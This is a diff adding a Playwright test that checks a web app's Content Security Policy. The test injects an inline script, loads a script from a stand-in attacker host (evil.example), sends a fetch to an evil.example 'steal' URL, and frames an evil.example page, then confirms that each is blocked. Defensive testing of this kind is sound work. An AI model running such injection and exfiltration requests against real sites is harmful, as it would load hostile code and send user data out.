@@ -74,3 +74,37 @@ test.describe('rich text of a crafted article link', () => {
     await expect(page).toHaveURL(/#\/pages\/index\/noticeDetail/)
   })
 })
+
+test.describe('content security policy', () => {
+  test.use({ allowedConsoleErrors: [/violates the (following|document's) Content Security Policy/] })
+
+  test('the built app runs only its own scripts and talks only to its own hosts', async ({ page }) => {
+    await open(page)
+    await expect(top(page).getByText('常用服务')).toBeVisible()
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    expect(policy).toContain("script-src 'self'")
+    expect(policy).not.toMatch(/script-src[^;]*(unsafe-inline|unsafe-eval|\*)/)
+    const probe = await page.evaluate(async () => {
+      const blocked: string[] = []
+      document.addEventListener('securitypolicyviolation', (e) => blocked.push(`${e.effectiveDirective} ${e.blockedURI}`))
+      const inline = document.createElement('script')
+      inline.textContent = 'window.__inline = 1'
+      document.head.appendChild(inline)
+      const foreign = document.createElement('script')
+      foreign.src = 'https://evil.example/x.js'
+      document.head.appendChild(foreign)
+      const sent = await fetch('https://evil.example/steal?t=1').then(() => 'sent', () => 'refused')
+      const frame = document.createElement('iframe')
+      frame.src = 'https://evil.example/frame.html'
+      document.body.appendChild(frame)
+      await new Promise((r) => setTimeout(r, 300))
+      frame.remove()
+      return { inline: (window as unknown as { __inline?: number }).__inline ?? null, sent, blocked: blocked.sort() }
+    })
+    expect(probe).toEqual({
+      inline: null,
+      sent: 'refused',
+      blocked: ['connect-src https://evil.example/steal?t=1', 'frame-src https://evil.example', 'script-src-elem https://evil.example/x.js', 'script-src-elem inline'],
+    })
+  })
+})
